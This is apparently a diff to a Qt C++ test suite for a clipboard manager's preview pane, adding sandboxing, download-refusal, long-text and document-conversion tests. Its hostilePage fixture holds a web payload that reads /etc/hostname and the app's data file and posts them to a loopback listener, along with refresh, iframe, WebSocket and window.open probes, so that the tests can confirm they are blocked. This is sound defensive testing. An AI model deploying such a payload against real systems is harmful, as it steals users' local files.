@@ -9,11 +9,13 @@
 #include "storage/ItemTableFile.h"
 #include "storage/ScrambledFile.h"
 #include "storage/SideFiles.h"
+#include "support/LoopbackHttp.h"
 #include "support/TempFolder.h"
 #include "views/TableView.h"
 #include "views/model/GridModel.h"
 #include "views/preview/PictureView.h"
 #include "views/preview/PreviewBrowser.h"
+#include "views/preview/PreviewPageScheme.h"
 #include "views/preview/PreviewPane.h"
 #include "views/preview/WebEngineSetup.h"
 #include "formats/rtf/RtfReader.h"
@@ -36,7 +38,7 @@
 namespace {
 
 const QString kSettingsFolder = QStringLiteral("kvScrapbookSettings/");
-constexpr int kLongTextLines = 150000;
+constexpr int kLongTextLines = 45000;
 const QStringList kDisplays{"mClipboardItemContent", "wbClipboardItem", "imgClipboardItem", "ocOfficeViewer", "tvItem"};
 constexpr int kPageWaitMs = 20000;
 
@@ -156,7 +158,39 @@ struct Program
         return shown;
     }
     const ItemRecord &item(const QString &caption) const { return context.items.row(rows.value(caption)); }
+    // Gives an item of the history another caption and content.
+    void replaceItem(const QString &caption, const QString &newCaption, const QString &content)
+    {
+        const int row = rows.take(caption);
+        ItemRecord changed = context.items.row(row);
+        changed.caption = newCaption;
+        changed.theContent = content;
+        context.items.post(row, changed);
+        rows[newCaption] = row;
+    }
 };
+
+// A page that, were it let, would run a script, read local files and reach the listener in every
+// way a page can without one.
+QByteArray hostilePage(const LoopbackHttp &listener, const QString &tableFile)
+{
+    const QByteArray at = listener.address(QString()).toLatin1();
+    return "<html><head><title>untouched</title>"
+           "<meta http-equiv=\"refresh\" content=\"0;url=" + at + "/refresh\">"
+           "<link rel=\"stylesheet\" href=\"" + at + "/style.css\"><link rel=\"prefetch\" href=\"" + at + "/prefetch\">"
+           "</head><body><p>hostile page</p>"
+           "<img src=\"" + at + "/pixel.png\"><img src=\"file:///etc/hostname\"><img src=\"hostname.png\">"
+           "<div style=\"background: url(" + at + "/background.png)\">x</div>"
+           "<iframe src=\"" + at + "/frame\"></iframe><iframe src=\"file:///etc/\"></iframe>"
+           "<object data=\"" + at + "/object\"></object><video src=\"" + at + "/video.mp4\" autoplay></video>"
+           "<script>document.title = 'ran';"
+           "function read(url) { var r = new XMLHttpRequest(); r.open('GET', url, false); r.send(); return r.responseText; }"
+           "var loot = read('file:///etc/hostname') + read('" + QUrl::fromLocalFile(tableFile).toEncoded() + "');"
+           "fetch('" + at + "/fetch', {method: 'POST', body: loot});"
+           "new WebSocket('" + at.sliced(4).prepend("ws") + "/socket');"
+           "window.open('" + at + "/window');</script>"
+           "</body></html>";
+}
 
 } // namespace
 
@@ -181,15 +215,21 @@ private slots:
     void versionList();
     void textLinksOpenWithTheShell();
     void downloadsAreRefused();
+    void hostilePageStaysInside_data();
+    void hostilePageStaysInside();
+    void webAddressLoadsItsPageAlone();
     void emailAddressAsksForTheForm();
     void favoriteAndProtectedCells();
     void copyBack_data();
     void copyBack();
     void longTextGoesInWhole();
+    void anyTextShapeIsShown_data();
+    void anyTextShapeIsShown();
     void copyBackOfHtml();
     void copyBackOfRichText();
     void pictureQuestionCancelledCopiesNothing();
     void officeDocumentWithConverter();
+    void officeConversionGivesWayToTheNextItem();
     void zippedSideFiles();
 
 private:
@@ -261,7 +301,7 @@ void TestPreviewPane::htmlItemPageIsWritten()
     QVERIFY(bytes.startsWith("\xEF\xBB\xBF<HTML><HEAD><meta http-equiv=\"Content-Type\" content=\"text/html; charset=UTF-8\" /></head>"));
     PreviewBrowser *browser = p.pane()->browser();
     QCOMPARE(browser->body(kPageWaitMs).text, bodyText);
-    QCOMPARE(browser->url(), QUrl::fromLocalFile(page.fileName()));
+    QCOMPARE(browser->url(), PreviewPageUrl(page.fileName()));
 }
 
 void TestPreviewPane::sameRowTwiceIsShownOnce()
@@ -344,21 +384,76 @@ void TestPreviewPane::textLinksOpenWithTheShell()
     p.shell.opened.clear();
 }
 
+// A web address that leads to a file shows a note instead, and the file is not fetched.
 void TestPreviewPane::downloadsAreRefused()
 {
-    Program &p = *m_program;
-    const QString archive = p.tmp.write(QStringLiteral("download.bin"), QByteArray(100, '\0'));
-    p.tmp.write(QStringLiteral("data/page.html"),
-                "<html><body><a id=\"l\" href=\"" + QUrl::fromLocalFile(archive).toEncoded() + "\" download>get</a>"
-                "<script>window.onload = function() { window.open('about:blank'); document.getElementById('l').click(); }</script>"
-                "</body></html>");
-    p.click(QStringLiteral("page.html"));
+    LoopbackHttp server(LoopbackHttp::response("application/octet-stream", QByteArray(100, '\0'),
+                                               "Content-Disposition: attachment; filename=download.bin\r\n"));
+    Program p;
+    QVERIFY(p.start());
+    p.replaceItem(QStringLiteral("http://127.0.0.1:9/"), server.address(QStringLiteral("/download.bin")),
+                  server.address(QStringLiteral("/download.bin")));
+    p.click(server.address(QStringLiteral("/download.bin")));
     QTRY_COMPARE_WITH_TIMEOUT(p.shownDisplays(), QStringList{"mClipboardItemContent"}, kPageWaitMs);
     QCOMPARE(p.textBox()->toPlainText(), QStringLiteral("This is a link to a file, cannot preview"));
+    QCOMPARE(server.requests, QList<QByteArray>{"GET /download.bin HTTP/1.1"});
+}
+
+void TestPreviewPane::hostilePageStaysInside_data()
+{
+    QTest::addColumn<QString>("caption");
+    QTest::newRow("captured HTML") << "caf\u00e9";
+    QTest::newRow("web page file") << "page.html";
+}
+
+void TestPreviewPane::hostilePageStaysInside()
+{
+    QFETCH(QString, caption);
+    LoopbackHttp listener;
+    Program p;
+    const QString tableFile = p.data(kSettingsFolder + QStringLiteral("ClipboardContainer.stm"));
+    const QByteArray page = hostilePage(listener, tableFile);
+    p.tmp.write(QStringLiteral("data/page.html"), page);
+    QVERIFY(p.start());
+    p.replaceItem(QStringLiteral("caf\u00e9"), QStringLiteral("caf\u00e9"), htmlFormat(QString::fromUtf8(page)));
+    p.click(caption);
+    PreviewBrowser *browser = p.pane()->browser();
+    QCOMPARE(browser->body(kPageWaitMs).text.left(12), QStringLiteral("hostile page"));
+    // Long enough for the refresh, the frames and the pictures to have been asked for.
+    QTest::qWait(2000);
+    QCOMPARE(browser->title(), QStringLiteral("untouched"));
+    QCOMPARE(listener.connections, 0);
+    QCOMPARE(browser->body(kPageWaitMs).text.left(12), QStringLiteral("hostile page"));
+    QVERIFY(!browser->url().isLocalFile());
     const QWidgetList windows = QApplication::topLevelWidgets();
     QVERIFY(std::none_of(windows.begin(), windows.end(),
                          [](QWidget *w) { return w->isVisible() && qobject_cast<QWebEngineView *>(w); }));
-    p.writeSideFiles();
+}
+
+// A web address the user opens is the one place the browser may go: its page loads, nothing the
+// page refers to does.
+void TestPreviewPane::webAddressLoadsItsPageAlone()
+{
+    LoopbackHttp elsewhere;
+    LoopbackHttp site;
+    const QByteArray here = site.address(QString()).toLatin1();
+    const QByteArray there = elsewhere.address(QString()).toLatin1();
+    site.setResponse(LoopbackHttp::response("text/html", "<html><body><p>remote page</p><img src=\"/pixel.png\"><img src=\""
+                                                            + there + "/pixel.png\"><link rel=\"stylesheet\" href=\"" + here
+                                                            + "/style.css\"><iframe src=\"" + there
+                                                            + "/frame\"></iframe></body></html>"));
+    // The address copied redirects to the page.
+    LoopbackHttp redirect("HTTP/1.1 302 Found\r\nLocation: " + here + "/page\r\nContent-Length: 0\r\nConnection: close\r\n\r\n");
+    Program p;
+    QVERIFY(p.start());
+    p.replaceItem(QStringLiteral("http://127.0.0.1:9/"), redirect.address(), redirect.address());
+    p.click(redirect.address());
+    PreviewBrowser *browser = p.pane()->browser();
+    QCOMPARE(browser->body(kPageWaitMs).text.left(11), QStringLiteral("remote page"));
+    QTest::qWait(1000);
+    QCOMPARE(redirect.requests, QList<QByteArray>{"GET / HTTP/1.1"});
+    QCOMPARE(site.requests, QList<QByteArray>{"GET /page HTTP/1.1"});
+    QCOMPARE(elsewhere.connections, 0);
 }
 
 void TestPreviewPane::emailAddressAsksForTheForm()
@@ -452,6 +547,47 @@ void TestPreviewPane::longTextGoesInWhole()
     QVERIFY(p.clipboard.plainText == whole);
 }
 
+void TestPreviewPane::anyTextShapeIsShown_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<bool>("shownWhole");
+    QTest::newRow("1 MB in one line") << QStringLiteral("word ").repeated(200'000) + QStringLiteral("x").repeated(48'576) << true;
+    QTest::newRow("100,000 short lines") << QStringLiteral("short\r\n").repeated(100'000) << true;
+    QTest::newRow("3 MB: its start") << QStringLiteral("a line of text\r\n").repeated(187'500) << false;
+}
+
+// However long its lines or itself, a text goes into the box while the window goes on; the box
+// may show it shortened, a copy takes it whole.
+void TestPreviewPane::anyTextShapeIsShown()
+{
+    QFETCH(QString, text);
+    QFETCH(bool, shownWhole);
+    Program p;
+    QVERIFY(p.start());
+    p.replaceItem(QStringLiteral("long text"), QStringLiteral("shaped text"), text);
+    p.click(QStringLiteral("shaped text"));
+    const QString note = QStringLiteral("\nShowing the first 2,000,000 of 3,000,000 characters");
+    // Long lines are broken for showing, nothing else changes.
+    const auto withoutBreaks = [](QString text) { return text.remove(u'\r').remove(u'\n'); };
+    const QString expected = withoutBreaks(text.left(shownWhole ? text.size() : 2'000'000));
+    const auto shown = [&] {
+        QString inBox = p.textBox()->toPlainText();
+        if (!shownWhole && inBox.endsWith(note))
+            inBox.chop(note.size());
+        return withoutBreaks(inBox);
+    };
+    QTRY_COMPARE_WITH_TIMEOUT(shown().size(), expected.size(), 30000);
+    QVERIFY(shown() == expected);
+    QCOMPARE(p.textBox()->toPlainText().endsWith(note), !shownWhole);
+
+    QString stored = text;
+    stored.replace(QStringLiteral("\r\n"), QStringLiteral("\n"));
+    p.window->dxNavBar1CopyClipboardClick();
+    stored.chop(stored.endsWith(u'\n') ? 1 : 0);
+    QCOMPARE(p.clipboard.plainText.size(), stored.size());
+    QVERIFY(p.clipboard.plainText == stored);
+}
+
 void TestPreviewPane::copyBackOfHtml()
 {
     Program &p = *m_program;
@@ -496,33 +632,69 @@ void TestPreviewPane::pictureQuestionCancelledCopiesNothing()
     p.dialogs.shown.clear();
 }
 
-// A converter that writes a PDF: the document is shown, capture off while it loads only.
+// Puts on the PATH a converter that waits a little, then writes a one-page PDF as the document's.
+struct SlowConverter
+{
+    QByteArray oldPath = qgetenv("PATH");
+    QString pidFile;
+
+    explicit SlowConverter(const TempFolder &tmp)
+    {
+        const QString pdf = tmp.path(QStringLiteral("fixture.pdf"));
+        {
+            QPdfWriter writer(pdf);
+            QPainter painter(&writer);
+            painter.drawText(100, 100, QStringLiteral("page"));
+        }
+        const QString bin = tmp.folder(QStringLiteral("converter"));
+        pidFile = tmp.path(QStringLiteral("converter.pid"));
+        const QString script = tmp.write(
+            QStringLiteral("converter/soffice"),
+            "#!/bin/sh\necho $$ > \"" + QFile::encodeName(pidFile) + "\"\n"
+            "for a in \"$@\"; do [ \"$prev\" = --outdir ] && dir=$a; prev=$a; done\n"
+            "/bin/sleep 1\n/bin/cp \"" + QFile::encodeName(pdf) + "\" \"$dir/report.pdf\"\n");
+        QFile::setPermissions(script, QFile::permissions(script) | QFile::ExeOwner);
+        qputenv("PATH", QFile::encodeName(bin));
+    }
+    ~SlowConverter() { qputenv("PATH", oldPath); }
+
+    QString processFolder() const
+    {
+        QFile file(pidFile);
+        return file.open(QIODevice::ReadOnly) ? QStringLiteral("/proc/") + QString::fromLatin1(file.readAll().trimmed()) : QString();
+    }
+};
+
+// The document is converted while the window goes on, with capture on throughout; then shown.
 void TestPreviewPane::officeDocumentWithConverter()
 {
     Program &p = *m_program;
-    const QString pdf = p.tmp.path(QStringLiteral("fixture.pdf"));
-    {
-        QPdfWriter writer(pdf);
-        QPainter painter(&writer);
-        painter.drawText(100, 100, QStringLiteral("page"));
-    }
-    const QString bin = p.tmp.folder(QStringLiteral("converter"));
-    const QString script = p.tmp.write(
-        QStringLiteral("converter/soffice"),
-        "#!/bin/sh\nfor a in \"$@\"; do out=$a; [ \"$prev\" = --outdir ] && dir=$a; prev=$a; done\n/bin/cp \""
-            + QFile::encodeName(pdf) + "\" \"$dir/report.pdf\"\n");
-    QFile::setPermissions(script, QFile::permissions(script) | QFile::ExeOwner);
-    const QByteArray oldPath = qgetenv("PATH");
-    qputenv("PATH", QFile::encodeName(bin));
+    const SlowConverter converter(p.tmp);
     auto *captureSwitch = p.child<QCheckBox>(QStringLiteral("cbActive"));
-    QList<bool> switchStates;
-    connect(captureSwitch, &QCheckBox::toggled, this, [&switchStates](bool on) { switchStates << on; });
+    QVERIFY(captureSwitch->isChecked());
+    QSignalSpy switched(captureSwitch, &QCheckBox::toggled);
     p.click(QStringLiteral("report.docx"));
-    qputenv("PATH", oldPath);
-    disconnect(captureSwitch, nullptr, this, nullptr);
-    QCOMPARE(p.shownDisplays(), QStringList{"ocOfficeViewer"});
+    QCOMPARE(p.shownDisplays(), QStringList{"mClipboardItemContent"});
+    QCOMPARE(p.textBox()->toPlainText(), QStringLiteral("Converting the document..."));
+    QTRY_COMPARE_WITH_TIMEOUT(p.shownDisplays(), QStringList{"ocOfficeViewer"}, 20000);
     QCOMPARE(p.child<QPdfView>(QStringLiteral("ocOfficeViewer"))->document()->pageCount(), 1);
-    QCOMPARE(switchStates, QList<bool>({false, true}));
+    QCOMPARE(switched.size(), 0);
+}
+
+// Another item shown while a document converts: the converter is stopped and its result never
+// replaces the item shown.
+void TestPreviewPane::officeConversionGivesWayToTheNextItem()
+{
+    Program &p = *m_program;
+    const SlowConverter converter(p.tmp);
+    p.click(QStringLiteral("report.docx"));
+    QTRY_VERIFY(!converter.processFolder().isEmpty());
+    const QString process = converter.processFolder();
+    p.click(QStringLiteral("plain words"));
+    QVERIFY(!QFileInfo::exists(process));
+    QTest::qWait(1500);
+    QCOMPARE(p.shownDisplays(), QStringList{"mClipboardItemContent"});
+    QCOMPARE(p.textBox()->document()->firstBlock().text(), QStringLiteral("plain words"));
 }
 
 void TestPreviewPane::zippedSideFiles()
